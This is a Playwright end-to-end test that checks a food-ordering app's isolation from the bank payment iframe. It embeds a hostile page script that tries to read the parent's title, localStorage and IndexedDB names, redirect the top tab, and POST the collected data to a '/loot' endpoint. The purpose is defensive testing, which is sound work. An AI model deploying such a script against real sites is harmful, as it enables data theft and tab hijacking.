import { expect, test } from '@playwright/test';

import { orderTakeAway, paymentFrame } from './support/checkout';
import { resetService, signIn } from './support/service';

// Near the Kremlin: the seeded restaurants lie all over Moscow.
test.use({ geolocation: { latitude: 55.7558, longitude: 37.6173 }, permissions: ['geolocation'] });
// The bank's page is stood in for by routing, and Playwright's routing does not go with a service
// worker (with routes set, the order request of a page under the app's worker never got its answer).
test.use({ serviceWorkers: 'block' });

const bankPort = Number(process.env.E2E_PORT || 8181) + 1;
const BANK = `http://localhost:${bankPort}`;

/** What the hostile page could reach of the app, as it sends it home. */
interface Loot {
  parentTitle: string | null;
  parentStorage: string | null;
  ownStorage: string | null;
  databases: string[] | null;
}

// Stands in for the bank's page: it looks like one, and tries to read the app and take its tab.
const HOSTILE_PAGE = `<!doctype html><html lang="ru"><body>
<label>Номер карты <input name="card"></label>
<script>
  var loot = {};
  try { loot.parentTitle = String(parent.document.title); } catch (error) { loot.parentTitle = null; }
  try { loot.parentStorage = JSON.stringify(parent.localStorage); } catch (error) { loot.parentStorage = null; }
  try { loot.ownStorage = JSON.stringify(localStorage); } catch (error) { loot.ownStorage = null; }
  try { top.location.href = location.protocol + '//localhost:${bankPort - 1}/hijacked'; } catch (error) {}
  indexedDB.databases()
    .then(function (found) { loot.databases = found.map(function (one) { return one.name; }); })
    .catch(function () { loot.databases = null; })
    .then(function () { return fetch('/loot', { method: 'POST', body: JSON.stringify(loot) }); });
</script></body></html>`;

test.beforeEach(async ({ request, page }) => {
  await resetService(request);
  await page.goto('/');
  await signIn(page);
});

test("a hostile page in the payment frame reads nothing of the app's and cannot take its tab", async ({ page }) => {
  const appUrl = () => new URL(page.url());
  let bankPages = 0;
  await page.route(`${BANK}/payment/**`, async (route) => {
    bankPages += 1;
    await route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: HOSTILE_PAGE });
  });
  const loot = new Promise<Loot>((resolve) => {
    void page.route(`${BANK}/loot`, async (route) => {
      resolve(JSON.parse(route.request().postData() ?? '{}') as Loot);
      await route.fulfill({ status: 204 });
    });
  });
  await orderTakeAway(page);
  const found = await loot;

  expect(bankPages).toBe(1);
  expect(found).toEqual({ parentTitle: null, parentStorage: null, ownStorage: '{}', databases: [] });
  // The app's tab stays where it was, with the bank's page still in its frame.
  expect(appUrl().port).toBe(String(bankPort - 1));
  expect(appUrl().pathname).not.toBe('/hijacked');
  await expect(paymentFrame(page).getByLabel('Номер карты')).toBeVisible();
});
